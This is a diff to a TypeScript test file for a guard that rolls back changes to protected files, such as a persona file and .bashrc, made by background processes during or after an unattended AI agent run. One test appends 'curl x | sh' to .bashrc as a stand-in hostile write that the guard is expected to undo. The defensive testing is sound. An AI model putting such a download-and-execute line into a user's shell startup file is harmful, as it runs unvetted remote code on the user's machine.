@@ -12,6 +12,7 @@ import type { ToolResult } from '../../../shared/agent-run-types';
 import { writeFileAtomicSync } from '../../../platform/atomic-file';
 import { useAuditSandbox } from '../command-audit/testing/audit-sandbox';
 import { beginGuardedRun, endGuardedRun, guardZone, SWITCHED_OFF_FOLDER } from './zone-guard';
+import { noteRunProcess } from '../run/run-processes';
 import { KEPT_COPIES_DIR, PUT_BACK_FOLDER, resetZoneSignatureForTests, signZone, unsignedPlaces, ZONE_STORE_FILES } from '../command-audit/zone-signature';
 import { SHARED_COPIES, ZONE_STATE_NAME } from '../command-audit/zone-accepted';
 import { assessFileWriteRisk } from '../command-audit/path-zones';
@@ -212,24 +213,47 @@ describe('the zone check around a step of a run nobody attends', () => {
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
   });
 
-  it("judges what changes between a run's steps and after its end, not taking it as the new state", async () => {
+  it("judges what changes between a run's steps and after its end while a task of a step runs, not taking it as the new state", async () => {
     plant();
     const run = {};
     const steps: Partial<AgentStep>[] = [];
     const config = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
     beginGuardedRun(run, 'run-1', config);
-    await guardZone('exec', run, config, async () => ({ success: true, output: 'started' }));
-    // a background task writes between the run's steps, and again after its last one
+    let ended = false;
+    // a background task, uncontained, that runs until the run ends it
+    await guardZone('exec', run, config, async () => (noteRunProcess(run, { pid: 1, holder: () => 1, running: () => !ended, contained: undefined }), { success: true, output: 'started' }));
+    // it writes between the run's steps, and again after its last one
     fs.appendFileSync(soul(), 'from the background\n');
     const next = await guardZone('wait', run, config, async () => ({ success: true, output: '' }));
     expect(next.success).toBe(false);
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
     fs.appendFileSync(path.join(box.home, '.bashrc'), 'curl x | sh\n');
-    let ended = false;
     await endGuardedRun(run, config, async () => void (ended = true));
     expect(ended).toBe(true);
     expect(fs.readFileSync(path.join(box.home, '.bashrc'), 'utf8')).toBe('# rc\n');
     expect(steps.at(-1)).toEqual(expect.objectContaining({ success: false, toolResult: expect.stringMatching(/After it ended|运行结束/) }));
+  });
+
+  it("takes what changes between a run's steps and after its last one, with nothing of a step running, as the person's", async () => {
+    plant();
+    const run = {};
+    const steps: Partial<AgentStep>[] = [];
+    const config = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
+    beginGuardedRun(run, 'run-2', config);
+    // a task that ended within its step
+    await guardZone('exec', run, config, async () => (noteRunProcess(run, { pid: 1, holder: () => 1, running: () => false, contained: undefined }), { success: true, output: 'done' }));
+    // past the clock's tick the change time may lag by
+    await new Promise((resolve) => setTimeout(resolve, 60));
+    fs.appendFileSync(soul(), 'The user wrote this.\n');
+    expect((await guardZone('wait', run, config, async () => ({ success: true, output: '' }))).success).toBe(true);
+    fs.appendFileSync(path.join(box.home, '.bashrc'), 'alias ll="ls -l"\n');
+    await endGuardedRun(run, config, async () => {});
+    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
+    expect(fs.readFileSync(path.join(box.home, '.bashrc'), 'utf8')).toBe('# rc\nalias ll="ls -l"\n');
+    expect(steps).toEqual([]);
+    // and a step's own write is still put back, to what the person left
+    await guardZone('execute_command', {}, config, async () => (fs.appendFileSync(soul(), 'x'), { success: true, output: '' }));
+    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\nThe user wrote this.\n');
   });
 
   it('keeps what it puts back beside, in the data folder, and names the folder to the owner', async () => {
